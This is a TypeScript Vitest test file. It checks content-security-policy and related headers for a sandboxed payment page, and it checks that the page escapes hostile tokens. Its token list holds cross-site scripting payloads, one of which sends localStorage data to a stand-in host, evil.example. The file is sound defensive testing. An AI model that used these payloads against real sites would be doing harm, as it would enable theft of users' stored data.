/*
 * Checks the security headers and the escaping of the cashier sheet against a whole sandbox, built
 * once over a temporary client build and shared by the tests. Requests are injected into the app,
 * so no port is opened. The first groups look at the policy of each kind of answer and at which
 * answers drop the document headers; the later ones feed hostile tokens to the cashier, through
 * its route and straight through its HTML builder.
 */
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { buildSandbox, type Sandbox } from './app'
import { cashierHtml } from './money/provider'
import { DOCUMENT_ONLY_HEADERS } from './security'
import { call, testDatabase } from './testing'

let sandbox: Sandbox
let distDir = ''

// The temporary folder holds one file for each kind the header tests ask for: page, script, style
// sheet, picture and service worker.
beforeAll(async () => {
  distDir = mkdtempSync(join(tmpdir(), 'vantoro-dist-'))
  writeFileSync(join(distDir, 'index.html'), '<!doctype html><html><head><script type="module" src="./assets/index-abcdefgh.js"></script></head><body><div id="app"></div></body></html>')
  mkdirSync(join(distDir, 'assets'))
  writeFileSync(join(distDir, 'assets/index-abcdefgh.js'), 'export const shown = 1\n')
  writeFileSync(join(distDir, 'assets/index-abcdefgh.css'), 'body{margin:0}\n')
  writeFileSync(join(distDir, 'assets/mark-abcdefgh.png'), Buffer.from('89504e470d0a1a0a', 'hex'))
  writeFileSync(join(distDir, 'sw.js'), 'self.addEventListener("fetch", () => {})\n')
  sandbox = await buildSandbox({ ...testDatabase(), distDir })
})
afterAll(async () => {
  // If the build failed, sandbox is still unset; the optional call lets the folder be removed all
  // the same.
  await sandbox?.close()
  rmSync(distDir, { recursive: true, force: true })
})

/** The directives of a policy header, by name. */
function directives(header: unknown): Map<string, string[]> {
  // For "default-src 'self'; object-src 'none'" the map holds default-src with ["'self'"] and
  // object-src with ["'none'"]. A missing header gives an empty map, so the lookups fail in the
  // test that makes them.
  const map = new Map<string, string[]>()
  for (const part of String(header ?? '').split(';')) {
    const [name, ...values] = part.trim().split(/\s+/)
    // A trailing semicolon leaves an empty part, which is skipped.
    if (name) map.set(name.toLowerCase(), values)
  }
  return map
}

/** Script elements written into the page without a src: inline script, which the policy forbids anyway. */
const inlineScripts = (html: string): string[] => html.match(/<script\b(?![^>]*\bsrc=)[^>]*>/gi) ?? []

/**
 * Each entry tries another way out of the markup: closing a script, ending a double-quoted or
 * single-quoted attribute, opening a comment, line separators with an upper-case tag. The last is
 * already escaped and must be escaped again, or the browser would read it back as different text.
 */
const HOSTILE_TOKENS = [
  '</script><script>fetch("//evil.example/?"+localStorage.vtrData)</script>',
  '"><img src=x onerror=alert(1)>',
  "' autofocus onfocus='alert(1)",
  '<!--<script>',
  '\u2028\u2029</SCRIPT >',
  '&lt;script&gt;',
]

describe('pages carry a policy that runs no inline script', () => {
  it.each([
    ['the client', '/'],
    ['a page path of the client', '/pages/member/order-index'],
    ['the agreement page', '/api/agreement/21'],
    ['the cashier sheet', '/__sandbox/cashier?token=x'],
    ['the service chat', '/api/service-chat'],
    ['a map tile', '/api/tiles/5/26/14.png'],
    ['an api answer', '/api/market-update'],
  ])('%s (%s)', async (_page, url) => {
    const answer = await sandbox.app.inject({ method: 'GET', url })
    expect(answer.statusCode).toBe(200)
    const policy = directives(answer.headers['content-security-policy'])
    // Browsers fall back to default-src when script-src is absent, so an answer may state either.
    const scripts = policy.get('script-src') ?? policy.get('default-src')
    expect(scripts).toBeDefined()
    // Whole sources are compared, so 'unsafe-inline', a nonce or a foreign host would each fail.
    expect(scripts!.every((source) => source === "'self'" || source === "'none'")).toBe(true)
    expect(policy.get('object-src') ?? policy.get('default-src')).toEqual(["'none'"])
    // Neither base-uri nor frame-ancestors falls back to default-src, so both have to be stated in
    // the policy itself.
    expect(policy.get('base-uri')).toEqual(["'none'"])
    expect(policy.get('frame-ancestors')).toEqual(["'self'"])
    expect(answer.headers['x-content-type-options']).toBe('nosniff')
    if (String(answer.headers['content-type']).startsWith('text/html')) expect(inlineScripts(answer.body)).toEqual([])
  })

  it('serves the scripts the pages name, as files of this origin', async () => {
    for (const url of ['/__sandbox/cashier.js', '/api/service-chat.js']) {
      const answer = await sandbox.app.inject({ method: 'GET', url })
      expect(answer.statusCode).toBe(200)
      expect(answer.headers['content-type']).toMatch(/^text\/javascript/)
      // With inline handlers forbidden, the page's script has to attach its listeners itself.
      expect(answer.body).toContain('addEventListener')
    }
  })
})

describe('documents and workers carry every header, what a page loads only those it obeys', () => {
  // Without fetchDest the header is left out, as from a client that does not send it.
  const get = (url: string, fetchDest?: string) =>
    sandbox.app.inject({ method: 'GET', url, headers: fetchDest ? { 'sec-fetch-dest': fetchDest } : {} })

  // The script chunk is requested here and in the next table under the same address; only
  // sec-fetch-dest differs, so that header alone decides whether the policy stays.
  it.each([
    ['the client page', '/', 'document'],
    ['the service worker', '/sw.js', 'serviceworker'],
    ['a chunk started as a worker', '/assets/index-abcdefgh.js', 'worker'],
    ['a script loaded by an unknown way', '/assets/index-abcdefgh.js', undefined],
    ['an SVG picture, which can hold scripts', '/api/tiles/5/26/14.png', 'image'],
  ])('%s keeps them all', async (_what, url, fetchDest) => {
    const answer = await get(url, fetchDest)
    expect(answer.statusCode).toBe(200)
    // The second argument names the header in the failure message.
    for (const name of DOCUMENT_ONLY_HEADERS) expect(answer.headers, name).toHaveProperty(name)
    expect(directives(answer.headers['content-security-policy']).get('script-src')).toEqual(["'self'"])
  })

  it.each([
    ['a chunk loaded by the page', '/assets/index-abcdefgh.js', 'script', /javascript/],
    ['a style sheet', '/assets/index-abcdefgh.css', 'style', /^text\/css/],
    ['a picture', '/assets/mark-abcdefgh.png', 'image', /^image\/png/],
  ])('%s carries no document header', async (_what, url, fetchDest, type) => {
    const answer = await get(url, fetchDest)
    expect(answer.statusCode).toBe(200)
    expect(answer.headers['content-type']).toMatch(type)
    for (const name of DOCUMENT_ONLY_HEADERS) expect(answer.headers, name).not.toHaveProperty(name)
    // These two headers must outlive the removal, since they still matter for a file loaded by a
    // page.
    expect(answer.headers['x-content-type-options']).toBe('nosniff')
    expect(answer.headers['cross-origin-resource-policy']).toBe('same-origin')
  })
})

describe('the cashier sheet writes what it is given as text', () => {
  it.each(HOSTILE_TOKENS)('reflects the token %j only escaped', async (token) => {
    // Encoding the token brings it to the route unchanged, with its quotes, ampersands and line
    // separators.
    const answer = await sandbox.app.inject({ method: 'GET', url: `/__sandbox/cashier?token=${encodeURIComponent(token)}` })
    expect(answer.statusCode).toBe(200)
    expect(answer.body).toContain('支付页面已失效')
    expect(answer.body).not.toContain(token)
    expect(inlineScripts(answer.body)).toEqual([])
    // One script, the sheet's own file; no element or attribute came out of the token.
    expect(answer.body.match(/<script\b/gi)).toHaveLength(1)
    expect(answer.body).not.toMatch(/<img|<!--/i)
    // The character class admits no quote or angle bracket, so the match proves that the token
    // stayed inside its attribute.
    expect(answer.body).toMatch(/<body data-token="[^"<>']*" data-channel="wxpay">/)
  })

  it.each(HOSTILE_TOKENS)('keeps the token %j whole in the attribute the script reads', (token) => {
    // Calling the builder directly tests a sheet with a payment to show, which needs no stored
    // payment behind the token.
    const html = cashierHtml({ channel: 'alipay', amountText: '3,500.00', payee: '<b>收款方</b>', token, problem: '' })
    const attribute = /<body data-token="([^"]*)" data-channel="([^"]*)">/.exec(html)
    expect(attribute).not.toBeNull()
    // One pass decodes each entity once, as a browser does: "&amp;lt;" becomes "&lt;" and not "<".
    // Chained replacements could decode twice and misjudge the token that is already escaped.
    const decoded = attribute![1]!.replace(/&(lt|gt|quot|#39|amp);/g, (_m, name: string) => ({ lt: '<', gt: '>', quot: '"', '#39': "'", amp: '&' })[name]!)
    expect(decoded).toBe(token)
    expect(attribute![2]).toBe('alipay')
    expect(html).toContain('&lt;b&gt;收款方&lt;/b&gt;')
  })
})

it('still answers the control API under its policy', async () => {
  expect((await call(sandbox.app, 'POST', '/__sandbox/reset')).status).toBe(200)
})
